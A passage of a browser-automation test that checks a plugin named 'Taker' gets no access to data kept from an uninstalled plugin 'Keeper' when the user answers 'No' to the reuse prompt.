			.catch(() => assert.fail(`no toast ${pattern}; ${whyBoth()}`));
	await enable('Keeper', false);
	await page.bringToFront();
	await runCommand(page, 'Keeper: remember');
	assert.equal(await toast(/^Keeper: (kept|null|undefined)/), 'Keeper: kept-42');

	await settings.bringToFront();
	await card('Keeper').getByRole('button', { name: 'Uninstall' }).click();
	await settings.getByRole('button', { name: 'Uninstall - keep data' }).click();
	await card('Keeper').waitFor({ state: 'detached', ...TIMEOUT });
	await settings.getByRole('tab', { name: 'Community' }).click();
	await card('Taker').getByRole('button', { name: 'Install' }).click();
	await card('Taker').getByText('Installed', { exact: true }).waitFor(TIMEOUT).catch(() => assert.fail(`Taker not installed; ${whyBoth()}`));
	await settings.getByRole('tab', { name: /^Installed/ }).click();
	await card('Taker').getByRole('button', { name: 'Enable' }).click();
	const question = settings.getByRole('dialog');
	await question.getByText('Use the data kept from Keeper?').waitFor(TIMEOUT).catch(() => assert.fail(`no question about the kept data; ${whyBoth()}`));
	await question.getByRole('button', { name: 'No', exact: true }).click();
	await card('Taker').getByRole('button', { name: 'Disable' }).waitFor(TIMEOUT).catch(async () => assert.fail(`Taker not enabled: ${await card('Taker').innerText()}; ${whyBoth()}`));
	await settings
		.waitForFunction(() => document.querySelector('[data-plugin-card="Taker"]')?.textContent.includes('Activated'), undefined, TIMEOUT)
		.catch(async () => assert.fail(`Taker not activated: ${await card('Taker').innerText()}`));
	assert.doesNotMatch(await card('Taker').innerText(), /Activation failed/);

	await page.bringToFront();
	await runCommand(page, 'Taker: look');
	assert.match(await toast(/^Taker: (kept|null|undefined)/), /^Taker: (null|undefined)$/);
});
